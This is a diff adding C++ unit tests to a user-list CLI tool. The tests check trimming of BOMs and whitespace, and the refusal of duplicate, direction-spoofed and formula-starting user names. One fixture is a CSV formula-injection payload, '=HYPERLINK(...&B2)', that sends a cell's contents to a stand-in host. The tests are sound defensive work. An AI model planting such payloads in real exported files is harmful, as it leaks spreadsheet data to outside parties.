@@ -317,6 +317,50 @@ TEST(CliTest, UserListsInBothFormats) {
   EXPECT_EQ(ReadFile(accounts), written);
 }
 
+TEST(CliTest, UserNamesAsSpreadsheetsSaveThem) {
+  TempDir dir;
+  // A byte-order mark, CRLF and blanks around the names, U+00A0 among them.
+  fixture::WriteFile(dir / "names.txt", "\uFEFFalice \r\n\u00A0bob\r\n");
+  const Result r =
+      RunTool({"--users", (dir / "names.txt").string(), "--format", "chpasswd", "-l", "6"});
+  EXPECT_EQ(r.status, kExitOk);
+  EXPECT_TRUE(r.out.starts_with("alice:")) << r.out;
+  EXPECT_EQ(r.out.substr(13, 4), "bob:") << r.out;
+  EXPECT_EQ(r.out.size(), (6 + 6 + 1) + (4 + 6 + 1u)) << r.out;
+}
+
+TEST(CliTest, RefusedUserNamesNameTheirLines) {
+  TempDir dir;
+  const auto names = [&dir](const char* file, std::string_view content) {
+    fixture::WriteFile(dir / file, content);
+    return (dir / file).string();
+  };
+  const std::vector<ErrorCase> cases = {
+      {{"--users", names("case.txt", "alice\nbob\nAlice\n")},
+       kExitUsage,
+       "lintaro-cli: line 3: the user name 'Alice' is given twice (first on line 1)\n"},
+      {{"--users", names("nfd.txt", "caf\u00E9\n cafe\u0301\t\n")},
+       kExitUsage,
+       "lintaro-cli: line 2: the user name 'cafe\u0301' is given twice (first on line 1)\n"},
+      {{"--users", names("rlo.txt", "bob\u202Enimda\n")},
+       kExitUsage,
+       "lintaro-cli: line 1: the user name 'bob\\u202Enimda' holds a line or paragraph "
+       "separator or a direction control\n"},
+      {{"--users", names("formula.txt", "alice\n=HYPERLINK(\"http://example.org/?x=\"&B2)\n")},
+       kExitUsage,
+       "lintaro-cli: line 2: the user name '=HYPERLINK(\"http://example.org/?x=\"&B2)' begins "
+       "with '=', which makes a formula when a spreadsheet opens the CSV list\n"},
+      {{"--users", names("at.txt", "@SUM(A1)\n"), "--format", "csv"},
+       kExitUsage,
+       "lintaro-cli: line 1: the user name '@SUM(A1)' begins with '@', which makes a formula "
+       "when a spreadsheet opens the CSV list\n"},
+  };
+  ExpectErrors(cases);
+  // A chpasswd list has no cells.
+  EXPECT_EQ(RunTool({"--users", (dir / "at.txt").string(), "--format", "chpasswd"}).status,
+            kExitOk);
+}
+
 TEST(CliTest, NewOptionsRefuseWhatTheyCannotDo) {
   TempDir dir;
   fixture::WriteFile(dir / "names.txt", "alice\n");
